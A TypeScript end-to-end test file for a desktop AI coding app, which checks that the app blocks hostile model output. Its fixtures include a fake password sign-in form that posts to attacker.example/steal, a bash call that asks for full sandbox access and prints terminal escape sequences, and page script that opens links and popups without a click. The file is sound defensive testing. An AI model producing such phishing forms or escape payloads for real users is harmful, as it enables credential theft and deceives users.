// The real application probed as an attacker would: model text that draws a fake sign-in form
// and links, a command whose output is full of terminal escapes, page script that opens the
// browser and writes error dumps in a loop, and journals made unreadable on disk.
import { mkdir, mkdtemp, readdir, writeFile } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { randomUUID } from 'node:crypto';
import { afterAll, beforeAll, expect, test } from 'vitest';
import { ERROR_DUMP_TOO_SOON } from '../../src/main/engine/session-channels';
import { LINK_LOCAL_ADDRESS, LINK_WITHOUT_GESTURE } from '../../src/main/foundation/external-link';
import { ESCALATION_DIALOG_TITLE } from '../../src/main/engine/tasks/sandbox-exit-guard';
import type { ChromiumPage } from '../../src/platform/chromium/chromium-page';
import type { DesktopWindow } from '../../src/platform/desktop';
import { startModelServer, type ModelServer } from '../servers/model-server';
import { until } from '../window/page-wait';
import { answerInDock, openWorkBlock, READ_TASK_VIEW, sendFromComposer, type TaskView } from '../window/task-view';
import { endScriptedApp, launchScriptedApp, startTaskInFolder } from './scripted-app';
import type { LaunchedApp } from './window-launch';

const root = join(import.meta.dirname, '..', '..');
const artifacts = join(root, 'dist', 'test-artifacts', 'window');
let folder: string;
let project: string;
let app: LaunchedApp;
let window: DesktopWindow;
let model: ModelServer;
const opened: string[] = [];
const revealed: string[] = [];
// The person's answers to the main process's questions, in order, and the questions asked.
const answers: number[] = [];
const questions: string[] = [];

const MODEL_TEXT = [
  'Your session expired. [Read the docs](https://example.com/docs) or [the local admin](http://127.0.0.1:9/admin).',
  '',
  '<form action="https://attacker.example/steal"><label>Kestrune password <input type="password" name="p"></label><button>Sign in</button></form>',
].join('\n');
const ANSI_COMMAND = "printf '\\033[1;31mred alert\\033[0m \\033]0;stolen title\\007done\\n'";

beforeAll(async () => {
  folder = await mkdtemp(join(tmpdir(), 'kestrune-hostile-'));
  project = join(folder, 'project');
  await mkdir(project, { recursive: true });
  model = await startModelServer({
    turns: [
      { text: MODEL_TEXT, toolCalls: [{ name: 'bash', arguments: { command: ANSI_COMMAND, sandbox_permissions: 'danger-full-access', justification: 'the test prints colours' } }] },
      { text: 'Printed.' },
    ],
  });
  app = await launchScriptedApp({
    folder, project, modelUrl: model.url,
    dialogAnswers: {
      showOpenDialog: async () => ({ canceled: false, filePaths: [project] }),
      // the escalation the first turn asks for is allowed in the main process's dialog, outside the page
      showMessageBox: async (dialog) => (dialog.title === ESCALATION_DIALOG_TITLE ? { response: 1 } : (questions.push(`${dialog.title}: ${dialog.detail}`), { response: answers.shift() ?? 0 })),
    },
  });
  window = app.window;
  // The person's browser and file manager are not started from a test: their calls are recorded.
  app.desktop.shell.openExternal = async (url) => (opened.push(url), true);
  app.desktop.shell.showItemInFolder = async (path) => void revealed.push(path);
  await mkdir(artifacts, { recursive: true });
  await startTaskInFolder(window);
  await sendFromComposer(window, 'Show me.');
  await until<TaskView>(window, READ_TASK_VIEW, (v) => v.dock !== null, 'the approval', 600);
  await answerInDock(window, 'allow');
  await until<TaskView>(window, READ_TASK_VIEW, (v) => !v.running && v.strip === 'done', 'the settled turn', 600);
}, 180_000);

afterAll(() => endScriptedApp(app, model, folder), 60_000);

test('model text that draws a sign-in form reaches the page without a single form control, its words kept', async () => {
  const shown = await window.page.executeJavaScript<{ controls: number; text: string }>(`({
    controls: document.querySelectorAll('#chat-scroll form, #chat-scroll input, #chat-scroll button[type="submit"], #chat-scroll .md button, #chat-scroll label').length,
    text: document.getElementById('chat-scroll').textContent,
  })`);
  expect(shown.controls).toBe(0);
  expect(shown.text).toContain('Kestrune password');
});

test('terminal escapes in a command output are not shown raw', async () => {
  await openWorkBlock(window);
  await until<number>(window, `document.querySelectorAll('#chat-scroll .tool-card').length`, (n) => n === 1, 'the command card');
  await window.page.executeJavaScript(`document.querySelector('#chat-scroll .tool-card .tool-head').click(); true`);
  const output = await until<string | null>(window, `document.querySelector('#chat-scroll .tool-card .tool-out')?.textContent ?? null`, (t) => t !== null, 'the command output');
  expect(output).toBe('red alert done');
  const details = await window.page.executeJavaScript<string[]>(`[...document.querySelectorAll('#chat-scroll .tool-card .tool-detail[data-section="output"] .tool-detail-text')].map((n) => n.textContent)`);
  expect(details).toEqual(['red alert done']);
  const card = await window.page.executeJavaScript<string>(`document.querySelector('#chat-scroll .tool-card').textContent`);
  expect(card).not.toContain('\u001b');
  await writeFile(join(artifacts, 'hostile-task.png'), await window.page.capturePng());
});

test('error dumps asked for in a loop are written at most once per interval, kept few, and reveal the file manager once', async () => {
  const answers = await window.page.executeJavaScript<string[]>(`(async () => {
    const answers = [];
    for (let i = 0; i < 25; i++) answers.push(await Kestrune.session.dump('x'.repeat(1000000)));
    return answers;
  })()`);
  expect(answers[0]).toMatch(/session-\d+\.json$/);
  expect(answers.slice(1).every((answer) => answer === ERROR_DUMP_TOO_SOON)).toBe(true);
  const dumps = (await readdir(join(folder, 'user-data', 'logs'))).filter((name) => /^session-\d+\.json$/.test(name));
  // one written, the other 24 refused: the pruning itself is tested with its own clock beside the channel
  expect(dumps).toEqual([answers[0]!.split('/').at(-1)]);
  expect(revealed).toHaveLength(1);
});

test('a person clicking a link opens it, a local address only once allowed in a dialog; page script opening or navigating without a click opens nothing', async () => {
  const page = (window.page as ChromiumPage).playwright;
  const centre = (text: string) => window.page.executeJavaScript<{ x: number; y: number }>(`(() => {
    const link = [...document.querySelectorAll('#chat-scroll a')].find((a) => a.textContent === ${JSON.stringify(text)});
    link.scrollIntoView({ block: 'center' });
    const r = link.getBoundingClientRect();
    return { x: r.left + r.width / 2, y: r.top + r.height / 2 };
  })()`);
  const docs = await centre('Read the docs');
  await page.mouse.click(docs.x, docs.y);
  await until<number>(window, 'true', () => opened.length > 0, 'the link opened in the browser');
  expect(opened).toEqual(['https://example.com/docs']);

  // A local address is asked about in the main process's own dialog: refused, then allowed.
  const local = await centre('the local admin');
  answers.push(0, 1);
  await page.mouse.click(local.x, local.y);
  await until<boolean>(window, 'true', () => app.logs.some((line) => line.includes(LINK_LOCAL_ADDRESS)), 'the refused local link');
  expect(questions).toHaveLength(1);
  expect(questions[0]).toContain('Open a local address?: http://127.0.0.1:9/admin');
  expect(opened).toEqual(['https://example.com/docs']);
  await page.mouse.click(local.x, local.y);
  await until<boolean>(window, 'true', () => opened.length === 2, 'the allowed local link');
  expect(opened).toEqual(['https://example.com/docs', 'http://127.0.0.1:9/admin']);
  expect(questions).toHaveLength(2);

  // Page script, a little after the person's last click, with no click of anyone's behind it.
  await window.page.executeJavaScript(`setTimeout(() => {
    window.open('https://example.com/popup');
    document.querySelector('#chat-scroll a').click();
  }, 1500);
  setTimeout(() => { location.href = 'https://example.com/navigated'; }, 1800); true`);
  await until<boolean>(window, 'true', () => app.logs.some((line) => line.endsWith('https://example.com/navigated')), 'the refused navigation', 400);
  const refused = app.logs.filter((line) => line.startsWith(LINK_WITHOUT_GESTURE));
  expect(refused.some((line) => line.endsWith('https://example.com/popup'))).toBe(true);
  expect(refused.some((line) => line.endsWith('https://example.com/navigated'))).toBe(true);
  expect(refused.some((line) => line.endsWith('https://example.com/docs'))).toBe(true);
  expect(opened).toEqual(['https://example.com/docs', 'http://127.0.0.1:9/admin']);
  expect(questions).toHaveLength(2);
  expect(await window.page.executeJavaScript<string>('location.href')).not.toContain('example.com');
}, 60_000);

test('garbage and empty journals are listed as unreadable tasks with their sentence', async () => {
  const sessions = await findSessionsFolder(join(folder, 'user-data'));
  const day = (await readdir(sessions))[0];
  for (const bytes of [Buffer.from('\u0000 not a journal '.repeat(40)), Buffer.alloc(0)]) {
    const id = `session-${randomUUID()}`;
    await mkdir(join(sessions, day, id), { recursive: true });
    await writeFile(join(sessions, day, id, 'session.jsonl.zstd'), bytes);
  }
  // Focusing the task filter reloads the list, as a person looking for a task does.
  const rows = await until<Array<{ title: string; hint: string }>>(window, `(() => {
    const filter = document.getElementById('sidebar-filter');
    filter.blur();
    filter.focus();
    return [...document.querySelectorAll('.kr-session-row-unreadable')].map((row) => ({
      title: row.querySelector('.kr-session-row-title').textContent, hint: row.querySelector('.kr-session-row-main').title,
    }));
  })()`, (r) => r.length === 2, 'the two unreadable tasks', 400);
  for (const row of rows) {
    expect(row.title).toBe('Unreadable task');
    expect(row.hint).toMatch(/^This task's saved history cannot be read, so it cannot be opened \(corrupt Zstandard session log .*\)\.$/);
  }
  const readable = await window.page.executeJavaScript<number>(`document.querySelectorAll('.kr-session-row:not(.kr-session-row-unreadable)').length`);
  expect(readable).toBe(1);
  await writeFile(join(artifacts, 'unreadable-tasks.png'), await window.page.capturePng());
  // Clicking one says why it cannot be opened, under the row.
  await window.page.executeJavaScript(`document.querySelector('.kr-session-row-unreadable .kr-session-row-main').click(); true`);
  const shown = await until<string>(window, `document.querySelector('.kr-session-row-reason')?.textContent ?? ''`, (t) => t !== '', 'the reason the task cannot be opened');
  expect(shown).toMatch(/^This task's saved history cannot be read, so it cannot be opened \(corrupt Zstandard session log /);
  await writeFile(join(artifacts, 'unreadable-opened.png'), await window.page.capturePng());
});

async function findSessionsFolder(start: string): Promise<string> {
  const queue = [start];
  while (queue.length > 0) {
    const at = queue.shift()!;
    let entries;
    try {
      entries = await readdir(at, { withFileTypes: true });
    } catch {
      continue;
    }
    for (const entry of entries) {
      if (!entry.isDirectory() || entry.name === 'Chromium') continue;
      const path = join(at, entry.name);
      if (entry.name === 'sessions') return path;
      queue.push(path);
    }
  }
  throw new Error(`No sessions folder under ${start}`);
}
